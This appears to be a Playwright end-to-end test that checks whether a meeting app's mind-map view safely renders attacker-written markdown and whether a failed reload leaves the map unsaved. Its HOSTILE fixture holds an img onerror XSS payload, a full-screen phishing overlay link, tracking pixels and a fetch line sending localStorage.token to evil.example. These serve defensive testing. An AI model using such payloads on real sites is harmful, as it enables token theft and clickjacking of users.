// A mind map written by an attacker (links that would leave, remote images, a formula, a code block, markup
// that would cover the screen) draws on the details page without fetching anything from outside; its link
// opens only in the web-view page. A reload that fails on the mind-map tab saves no "[]" and keeps the map.
import assert from 'node:assert/strict'
import { after, before, beforeEach, describe, it } from 'node:test'
import type { BrowserContext, Page } from 'playwright-core'
import { GUISES, openBench, type Bench } from './harness'
import { openMeeting, toast } from './detailsSession'

/**
 * Both tests share one bench and follow the same order: openMeeting signs in on the entry page,
 * serveMindMap puts an outline into the detail answers, and only then does openDetails load the
 * details page and draw it. The first test inspects the drawn labels, the requests made and what
 * taps do; the second makes a later reload fail and checks what the editor holds and what is
 * saved. The outline must be routed before the details page loads, or the server's own mind map
 * would be drawn.
 */
let bench: Bench
before(async () => {
  bench = await openBench()
})
after(() => bench.close())
beforeEach(() => bench.control.reset())

/**
 * Kept as a string: the id is above 2^53, so a JavaScript number would round it.
 */
const MEETING = '1234567890123456002'
/**
 * Each branch feeds a check in the first test. The onerror handler would set __pwned, the fixed
 * link would cover the whole screen, and the words 跟踪像素, the formula and the fetch call must
 * survive as plain text.
 */
const HOSTILE = [
  '# 敌意导图',
  '## [外链](https://evil.example/leave)',
  '## [相对](/pages/user/index)',
  '## [协议相对](//evil.example/proto)',
  '## 图片',
  '- ![跟踪像素](https://tracker.test/p.gif)',
  '- <img src="https://tracker.test/q.gif" onerror="window.__pwned = 1">',
  '- <a href="https://evil.example" style="position:fixed;inset:0;z-index:2147483647">登录已过期</a>',
  '## 公式',
  '- 质能 $E=mc^2$ 与 $$\\sqrt{x^2+1}$$',
  '## 代码',
  '```js',
  "fetch('https://evil.example/steal?t=' + localStorage.token)",
  '```',
].join('\n')

/**
 * The colons belong here, because URL.protocol includes them. A data: address has the opaque
 * origin "null" and would otherwise be counted as foreign.
 */
const LOCAL_SCHEMES = new Set(['data:', 'blob:', 'about:'])
function foreignOf(seen: string[], bench: Bench): string[] {
  const allowed = new Set([bench.origin, new URL(bench.standIn.apiBase).origin])
  return seen.filter((u) => {
    const url = new URL(u)
    return !LOCAL_SCHEMES.has(url.protocol) && !allowed.has(url.origin)
  })
}

/** Every detail answer carries this mind map. */
async function serveMindMap(context: BrowserContext, outline: string): Promise<void> {
  await context.route('**/vek-ai-basic/ZoZarizor/detail?*', async (route) => {
    const res = await route.fetch()
    const json = (await res.json()) as { data: { mindMap: unknown } }
    json.data.mindMap = outline
    await route.fulfill({ response: res, json })
  })
}

/** Opens the details page and its mind-map tab; the drawing library loads with the tab, not before. */
async function openDetails(page: Page): Promise<void> {
  const chunks: string[] = []
  const watch = (r: { url(): string }) => void (/\/assets\/mindDrawing-[\w-]+\.js$/.test(r.url()) && chunks.push(r.url()))
  // Listening starts before the page loads, so a drawing chunk fetched too early is caught as
  // well; the pause below gives a late one time to show.
  page.on('request', watch)
  await page.goto(bench.origin + '/pages/recordingDetails/recordingDetails?documentId=' + MEETING)
  await page.locator('[data-test=title]').filter({ hasText: /\S/ }).waitFor()
  await page.waitForTimeout(300)
  assert.deepEqual(chunks, [], 'the drawing library waits for the mind-map tab')
  await page.locator('[data-tab=mind-map]').click()
  await page.locator('[data-test=mind] svg').waitFor()
  assert.equal(chunks.length, 1)
  page.off('request', watch)
}

/**
 * The text is matched as a substring, so 相对 also fits the label 协议相对; first() picks one instead of
 * failing on two.
 */
const label = (page: Page, text: string) => page.locator('[data-test=mind] .markmap-foreign').filter({ hasText: text }).first()

for (const guise of GUISES) {
  describe(`hostile mind map (${guise})`, () => {
    it('draws from its own text only, fetches nothing outside, and opens its link in the web-view page', { timeout: 90_000 }, async () => {
      const seen: string[] = []
      // The path '/' keeps openMeeting off the details page, leaving time to add the listener and
      // the routes before openDetails goes there.
      const { page, context, errors } = await openMeeting(bench, guise, MEETING, { path: '/' })
      context.on('request', (r) => seen.push(r.url()))
      // The outside page a person chose to open, served by the browser itself.
      await context.route('https://evil.example/**', (route) => route.fulfill({ contentType: 'text/html; charset=utf-8', body: '<!doctype html><meta charset="utf-8"><p>外部页面</p>' }))
      await serveMindMap(context, HOSTILE)
      await bench.steps(page, `hostile-mindmap-${guise}`, async () => {
        await openDetails(page)
        await label(page, '代码').waitFor()
        await page.waitForTimeout(1200)
        await bench.screenshot(page, `hostile-mindmap-${guise}`)

        const drawn = await page.locator('[data-test=mind]').evaluate((mind) => ({
          text: mind.textContent ?? '',
          images: mind.querySelectorAll('img').length,
          hrefs: mind.querySelectorAll('[href]').length,
          styled: [...mind.querySelectorAll('.markmap-foreign *')].filter((e) => e.hasAttribute('style') || e.hasAttribute('class')).length,
          scripts: [...document.scripts].filter((s) => s.src && new URL(s.src).origin !== location.origin).length,
          pwned: (window as unknown as { __pwned?: number }).__pwned ?? 0,
        }))
        assert.equal(drawn.images, 0, 'no remote image is drawn')
        assert.equal(drawn.hrefs, 0, 'no label link navigates by itself')
        // Only elements inside the labels are counted, so the drawing's own classes and styles
        // around them do not matter.
        assert.equal(drawn.styled, 0, 'no style or class from the outline')
        assert.equal(drawn.scripts, 0, 'no script from outside')
        assert.equal(drawn.pwned, 0)
        assert.match(drawn.text, /跟踪像素/)
        // The formula stays as its source text between dollar signs; a typeset one would no longer
        // match.
        assert.match(drawn.text, /\$E=mc\^2\$/)
        assert.match(drawn.text, /fetch\('https:\/\/evil\.example/)

        // The screen's centre is the app's own, not a layer from the outline.
        const centre = await page.evaluate(() => {
          const el = document.elementFromPoint(innerWidth / 2, innerHeight / 2)
          const fixed = []
          // Walks from the element at the centre up to the root and notes each fixed element that
          // lies in a label, which is what the outline's inset:0 link would be.
          for (let e = el; e; e = e.parentElement) if (e.closest('.markmap-foreign') && getComputedStyle(e).position === 'fixed') fixed.push(e.tagName)
          return { inApp: !!el?.closest('#app'), fixed }
        })
        assert.deepEqual(centre, { inApp: true, fixed: [] })
        // The middle of the 390×844 viewport, where a covering link would take the tap.
        await page.touchscreen.tap(195, 422)
        await page.waitForTimeout(300)
        assert.match(page.url(), /recordingDetails/, 'a tap at the centre opens nothing')

        // This has to come before the outside link is tapped, since that visit is itself a request
        // to evil.example and would be listed.
        const foreign = foreignOf(seen, bench)
        assert.deepEqual(foreign, [], `requests to third parties: ${foreign.join(', ')}`)

        // Relative and protocol-relative links are inert.
        for (const text of ['相对', '协议相对']) {
          await label(page, text).locator('a').tap()
          await page.waitForTimeout(300)
          assert.match(page.url(), /recordingDetails/)
        }
        // The labels carry no href, as checked above, so it is the app's own handling of the tap
        // that leads to the web-view page.
        await label(page, '外链').locator('a').tap()
        await page.waitForURL(/\/pages\/common\/webview\?url=/)
        assert.equal(new URL(page.url()).origin, bench.origin)
        assert.equal(new URL(page.url()).searchParams.get('url'), 'https://evil.example/leave')
        const frame = page.locator('iframe.webview-frame')
        assert.equal(await frame.getAttribute('src'), 'https://evil.example/leave')
        // Either token would let the framed page out: through popups free of the sandbox, or by
        // steering the top window elsewhere.
        assert.doesNotMatch((await frame.getAttribute('sandbox')) ?? '', /allow-popups-to-escape-sandbox|allow-top-navigation/)
        await page.frameLocator('iframe.webview-frame').getByText('外部页面').waitFor()
        await page.waitForTimeout(500)
        assert.deepEqual(errors.filter((e) => e.startsWith('pageerror')), [])
      })
      await context.close()
    })

    it('a reload that fails on the mind-map tab saves no "[]" and the outline still draws', { timeout: 90_000 }, async () => {
      const { page, context, errors } = await openMeeting(bench, guise, MEETING, { path: '/' })
      await serveMindMap(context, '# 评审导图\n## 预算\n## 节奏')
      await bench.steps(page, `mindmap-failed-reload-${guise}`, async () => {
        await openDetails(page)
        await label(page, '节奏').waitFor()
        // An export that needs an unlock reloads the record first; that reload fails.
        await context.unroute('**/vek-ai-basic/ZoZarizor/detail?*')
        const ok = (data: unknown) => ({ code: 200, success: true, msg: '操作成功', data })
        // The first two faults carry the export through its unlock: one feature is reported locked
        // for 1 point, then the unlock succeeds. The third fails the reload that follows.
        await bench.control.fault({ path: '/vek-ai-basic/rightsFunctionUsage/checkMeetingFunctionNotUnlock', body: ok({ notUnlockFunctionCodes: ['MeetingMinutes'], notUnlockContent: 'AI纪要', totalPointsNeeded: 1 }) })
        await bench.control.fault({ path: '/vek-ai-basic/ZoZarizor/unlocks', body: ok(true) })
        await bench.control.fault({ method: 'GET', path: '/vek-ai-basic/ZoZarizor/detail', status: 500 })
        await page.locator('[data-test=share]').click()
        await page.locator('[data-test=share-minutes]').click()
        await page.getByRole('button', { name: '解锁并导出' }).click()
        // The first entry is the page's opening load, which reached the server through the route;
        // the second is the failed reload.
        await bench.control.waitForLog({ method: 'GET', path: '/ZoZarizor/detail' }, { count: 2 })
        await page.locator('[data-test=share-sheet]').getByRole('button', { name: '关闭' }).click()
        // isVisible() answers at once, so the pause gives the page time to drop the map or save
        // something after the failure.
        await page.waitForTimeout(800)
        assert.ok(await label(page, '节奏').isVisible(), 'the drawn map stays')
        await page.locator('[data-test=mindmap-edit]').click()
        assert.equal(await page.locator('[data-test=mindmap-editor]').inputValue(), '# 评审导图\n## 预算\n## 节奏')
        await page.locator('[data-test=mindmap-save]').click()
        await toast(page, '保存成功')
        const saves = await bench.control.log({ method: 'POST', path: '/ZoZarizor/updMeetingAiContent' })
        // Comparing the whole list proves there was exactly one save: an extra "[]" before or
        // after it would make the list longer.
        assert.deepEqual(saves.map((s) => (s.body as { content: string }).content), ['# 评审导图\n## 预算\n## 节奏'])
        await label(page, '节奏').waitFor()
        await page.waitForTimeout(1000)
        await bench.screenshot(page, `mindmap-failed-reload-${guise}`)
        assert.deepEqual(errors.filter((e) => e.startsWith('pageerror')), [])
      })
      await context.close()
    })
  })
}
